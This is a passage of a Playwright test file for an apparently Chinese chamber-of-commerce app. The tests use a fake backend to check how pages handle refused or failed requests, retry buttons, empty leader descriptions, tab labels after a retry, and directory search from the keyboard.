  expect(sent(fake, 'chamber_follow.php').map(entries)).toEqual([[['uid', '1001'], ['cid', '14'], ['state', '1']]]);
});

/**
 * The arguments a leader page is opened with: the leader's own fields together with the logo and
 * name of the association for the bar.
 */
const leader701 = { id: '701', hpic: '', name_cn: '陈志远', introduction: '常务副会长', logo: eleven.logo, name_chember: eleven.name };

test('refusals are failures with 重试, not empty lists: followed list, association list, leaders list, roster and leader page', async ({ page, fake }) => {
  await openHome(page);
  // Each row holds the route, its arguments, the endpoint to refuse, the text for an empty page
  // and a selector for its normal content.
  const pages: [string, unknown, string, string, string][] = [
    ['/myLikeChamberList', undefined, 'chamber_index.php', '还没有关注的商协会', '.chm-like-row'],
    ['/chamberList', { search_word: '' }, 'chamber_list.php', '暂无商协会/企业', '.chm-cell'],
    ['/chamberLeaderList', eleven, 'chamber_member_list.php', '暂无协会领袖', '.chm-tile'],
    ['/chamberUserList', eleven, 'chamber_position_list.php', '暂无成员名单', '.chm-pos-head'],
    ['/chamberLeaderInfo', leader701, 'chamber_member_list.php', '暂无内容', 'iframe.qlh-html-frame'],
  ];
  for (const [route, args, endpoint, emptyText, row] of pages) {
    fake.script({ endpoint, json: { state: 'no', msg: '服务繁忙' } });
    await pushNamed(page, route, args);
    const p = top(page);
    await expect(p.locator('.qlh-load-failure')).toBeVisible();
    // A refusal comes as a well-formed reply, so a page that only looked for missing rows would
    // show the empty text here.
    await expect(p.getByText(emptyText)).toHaveCount(0);
    if (route === '/myLikeChamberList') await page.screenshot({ path: 'test-results/chamber-followed-refused.png' });
    if (route === '/chamberUserList') await page.screenshot({ path: 'test-results/chamber-roster-refused.png' });
    if (route === '/chamberLeaderInfo') await page.screenshot({ path: 'test-results/chamber-leader-refused.png' });
    // The refusal was used up by the opening, so the retry gets the usual data and the content
    // must replace the failure line.
    await p.getByRole('button', { name: '重试' }).click();
    await expect(p.locator(row).first()).toBeVisible();
    await page.goBack();
  }
  // Only an "ok" with nothing in it is empty.
  fake.script({ endpoint: 'chamber_index.php', json: { state: 'ok', res: [] } });
  await pushNamed(page, '/myLikeChamberList');
  await expect(top(page).getByText('还没有关注的商协会')).toBeVisible();
});

test('a leader without a description reads 暂无内容, not a spinner for ever', async ({ page, fake }) => {
  await openHome(page);
  // A successful reply with an empty description: the page has its answer and must stop waiting,
  // without drawing an empty frame.
  fake.script({ endpoint: 'chamber_member_list.php', json: { state: 'ok', res: [{ id: '701', name_cn: '陈志远', detailed: '' }] } });
  await pushNamed(page, '/chamberLeaderInfo', leader701);
  const p = top(page);
  await expect(p.getByText('暂无内容')).toBeVisible();
  await expect(p.locator('.qlh-loading')).toHaveCount(0);
  await expect(p.locator('iframe.qlh-html-frame')).toHaveCount(0);
  await settledForShot(page);
  await page.screenshot({ path: 'test-results/chamber-leader-empty.png' });
});

test('the association page\'s leaders say they failed under their heading, and 重试 asks for them alone', async ({ page, fake }) => {
  await openHome(page);
  fake.script({ endpoint: 'chamber_member_list.php', status: 500 });
  await pushNamed(page, '/chamber', eleven);
  const p = top(page);
  const section = p.locator('.chm-leaders-section');
  await expect(section.locator('.chm-heading-title')).toHaveText('协会领袖');
  await expect(section.getByRole('alert')).toContainText('网络错误，请稍后重试');
  // The news are there: only the leaders failed.
  await expect(p.locator('.chm-news')).toHaveCount(3);
  await section.scrollIntoViewIfNeeded();
  await settledForShot(page);
  await page.screenshot({ path: 'test-results/chamber-leaders-failed.png' });
  // Counted before the retry and compared at the end, which shows that the leaders are fetched
  // without loading the news again.
  const news = sent(fake, 'chamber_allnews_list.php').length;
  // Only a delay is scripted, so the reply is the normal one and the spinner stays long enough to
  // be seen.
  fake.script({ endpoint: 'chamber_member_list.php', delayMs: 400 });
  await section.getByRole('button', { name: '重试' }).click();
  await expect(section.locator('.qlh-loading')).toBeVisible();
  await expect(p.locator('.chm-leader')).toHaveCount(6);
  await expect(section.getByRole('alert')).toHaveCount(0);
  expect(sent(fake, 'chamber_allnews_list.php')).toHaveLength(news);
});

test('重试 on the detail page while its sections still travel shows each section label once', async ({ page, fake }) => {
  await openHome(page);
  // The record fails at once while the sections are still delayed. The retry then sends a second
  // sections request, so two answers arrive for the same page.
  fake.script({ endpoint: 'chamber_list.php', status: 500 });
  fake.script({ endpoint: 'chamber_association_list.php', delayMs: 1200 });
  await pushNamed(page, '/chamberDetail', { ...eleven, tabbar: 1 });
  const p = top(page);
  await p.getByRole('button', { name: '重试' }).click();
  await expect.poll(() => sent(fake, 'chamber_association_list.php').length).toBe(2);
  // Both answers must have been read before the labels are compared; a doubled list could
  // otherwise appear just after the check.
  await answerRead(page, fake, 'chamber_association_list.php', 2);
  await requestsSettled(page, fake);
  // The three fixed tabs and five sections make eight. If each answer added its sections to the
  // list, there would be thirteen.
  await expect(p.locator('.chm-tab')).toHaveText(['新闻公告', '协会领袖', '成员名单', '协会简介', '协会章程', '组织架构', '入会须知', '联系我们']);
  await page.screenshot({ path: 'test-results/chamber-detail-retried.png' });
});

test('the keyboard\'s search key searches the directory, as the button does', async ({ page, fake }) => {
  await openHome(page);
  await pushNamed(page, '/chamberList', { search_word: '' });
  const p = top(page);
  await expect(p.locator('.chm-cell').first()).toBeVisible();
  const box = p.locator('.chm-search input');
  await box.fill(' 商会 ');
  await box.press('Enter');
  await expect(p.locator('.chm-cell')).toHaveCount(4);
  // The request carries the trimmed word, while the field keeps the blanks as typed.
  expect(entries(sent(fake, 'chamber_list.php').at(-1)!)).toEqual([['search', '商会'], ['uid', '1001'], ['index', '1']]);
  // The page stays: the search key submits nothing anywhere else.
  expect(await topName(page)).toBe('/chamberList');
  await expect(box).toHaveValue(' 商会 ');
});
